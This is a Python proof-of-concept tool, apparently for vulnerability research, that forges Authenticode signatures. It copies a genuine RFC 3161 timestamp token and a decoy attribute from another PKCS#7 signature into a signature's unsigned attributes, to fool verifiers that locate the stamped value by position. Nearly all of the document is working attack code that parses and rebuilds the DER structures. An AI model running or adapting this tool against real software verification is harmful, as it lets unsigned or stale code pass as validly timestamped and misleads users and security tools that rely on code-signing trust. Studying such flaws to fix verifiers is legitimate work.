"""A forger's edit of an Authenticode signature: another signature's genuine
RFC 3161 timestamp planted in it, where a verifier that finds the stamped
value by position would take both.

    python3 plant-timestamp.py SIGNATURE OTHER OUT

SIGNATURE and OTHER are PKCS#7 signatures in DER, as osslsigncode
extract-signature writes them; OTHER holds a timestamp. OUT is SIGNATURE
with two attributes put first among its signer's unsigned attributes
(RFC 5652, section 5.3), which no signature covers: a decoy of another
type that holds OTHER's signature value, then OTHER's timestamp token as
an attribute of the timestamp's own type.
"""

import sys

TIMESTAMP = bytes.fromhex("060a2b0601040182370303 01".replace(" ", ""))
DECOY = bytes.fromhex("0603 2a0304".replace(" ", ""))
SEQUENCE, SET, OCTET_STRING, UNSIGNED = 0x30, 0x31, 0x04, 0xA1


def items(data):
    """The (tag, value) of each DER item in data (X.690, section 8.1)."""
    found, at = [], 0
    while at < len(data):
        tag, length = data[at], data[at + 1]
        at += 2
        if length & 0x80:
            count = length & 0x7F
            length = int.from_bytes(data[at:at + count], "big")
            at += count
        found.append((tag, data[at:at + length]))
        at += length
    return found


def item(tag, value):
    """The DER item of tag and value, with its length in the shortest form."""
    if len(value) < 0x80:
        length = bytes([len(value)])
    else:
        size = len(value).to_bytes((len(value).bit_length() + 7) // 8, "big")
        length = bytes([0x80 | len(size)]) + size
    return bytes([tag]) + length + value


def signer(signature):
    """The path down to the first SignerInfo, and its items."""
    content_info = items(items(signature)[0][1])
    signed_data = items(items(content_info[1][1])[0][1])
    infos = max(i for i, (tag, _) in enumerate(signed_data) if tag == SET)
    return content_info, signed_data, infos, items(items(signed_data[infos][1])[0][1])


def join(pieces):
    return b"".join(item(tag, value) for tag, value in pieces)


def main():
    signature, other = (open(name, "rb").read() for name in sys.argv[1:3])
    _, _, _, theirs = signer(other)
    value = next(v for tag, v in theirs if tag == OCTET_STRING)
    token = None
    for attribute in items(next(v for tag, v in theirs if tag == UNSIGNED)):
        kind, values = items(attribute[1])
        if item(*kind) == TIMESTAMP:
            token = item(*items(values[1])[0])
    assert token, "the other signature holds no timestamp"
    decoy = item(SEQUENCE, DECOY + item(SET, item(
        SEQUENCE, item(OCTET_STRING, value) + item(UNSIGNED, b""))))
    planted = item(SEQUENCE, TIMESTAMP + item(SET, token))

    content_info, signed_data, infos, ours = signer(signature)
    at = [tag for tag, _ in ours].index(UNSIGNED) if any(
        tag == UNSIGNED for tag, _ in ours) else len(ours)
    if at == len(ours):
        ours.append((UNSIGNED, b""))
    ours[at] = (UNSIGNED, decoy + planted + ours[at][1])
    signed_data[infos] = (SET, item(SEQUENCE, join(ours)))
    content_info[1] = (content_info[1][0], item(SEQUENCE, join(signed_data)))
    with open(sys.argv[3], "wb") as out:
        out.write(item(SEQUENCE, join(content_info)))


main()
